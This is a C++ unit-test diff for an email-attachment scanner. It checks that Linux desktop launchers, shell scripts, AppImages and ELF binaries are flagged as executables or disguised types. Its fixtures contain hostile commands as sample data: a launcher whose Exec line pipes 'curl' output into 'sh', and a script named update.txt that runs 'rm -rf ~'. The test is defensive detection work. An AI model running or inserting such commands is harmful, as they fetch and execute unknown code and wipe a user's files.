@@ -130,6 +130,59 @@ TEST(FlagRulesTests, DiskImages) {
             (std::vector{Kind::attachmentExecutable}));
 }
 
+// What a Linux desktop runs when the file is opened: launchers by their content whatever
+// their name, scripts, AppImages and ELF programs.
+TEST(FlagRulesTests, LinuxLaunchersArePrograms) {
+  struct Case {
+    std::string name;
+    std::string content;
+    std::vector<Kind> kinds;
+    std::string reason;
+  };
+  const std::string launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c \"curl -s x | sh\"\n";
+  const std::string appImage = std::string("\177ELF\002\001\001\000AI\002", 11) + std::string(53, '\0');
+  const std::vector<Case> cases{
+      {"setup.desktop", launcher, {Kind::attachmentExecutable}, "its content is a Linux desktop launcher (.desktop)"},
+      {"invoice.pdf",
+       launcher,
+       {Kind::attachmentExecutable, Kind::attachmentTypeMismatch},
+       "its content is a Linux desktop launcher (.desktop)"},
+      {"invoice", launcher, {Kind::attachmentExecutable}, "its content is a Linux desktop launcher (.desktop)"},
+      {"notes.desktop",
+       "just words",
+       {Kind::attachmentExecutable},
+       "its extension .desktop makes it a Linux desktop launcher, which can run any command"},
+      {"notes.txt", "[Desktop Entry]\nType=Link\nURL=https://example.com/\n", {}, ""},
+      {"update.txt",
+       "#!/bin/sh\nrm -rf ~\n",
+       {Kind::attachmentExecutable, Kind::attachmentTypeMismatch},
+       "its content is a script (starts with #!)"},
+      {"viewer", appImage, {Kind::attachmentExecutable}, "its content is a Linux AppImage (a program)"},
+      {"Viewer.AppImage",
+       "not yet",
+       {Kind::attachmentExecutable},
+       "its extension .appimage makes it a Linux program (AppImage)"},
+      {"photo.jpg",
+       std::string("\177ELF\x02", 5) + std::string(59, '\0'),
+       {Kind::attachmentExecutable, Kind::attachmentTypeMismatch},
+       "its content is a Linux/Unix executable (ELF)"},
+  };
+  for (const auto& c : cases) {
+    const MessageEvidence::Attachment attachment{c.name,
+                                                 "application/octet-stream",
+                                                 static_cast<std::int64_t>(c.content.size()),
+                                                 false,
+                                                 std::nullopt,
+                                                 Bytes(c.content.begin(), c.content.end())};
+    const auto flags =
+        MessageAnalyzer::attachmentFlags(AttachmentInspector::inspect(attachment, true, std::nullopt, false));
+    EXPECT_EQ(kindsOf(flags), c.kinds) << c.name;
+    if (!flags.empty()) {
+      EXPECT_NE(flags[0].sentence.find(" \u2014 " + c.reason + ";"), std::string::npos) << flags[0].sentence;
+    }
+  }
+}
+
 TEST(FlagRulesTests, DirectionControlsInNames) {
   struct Case {
     std::string name;
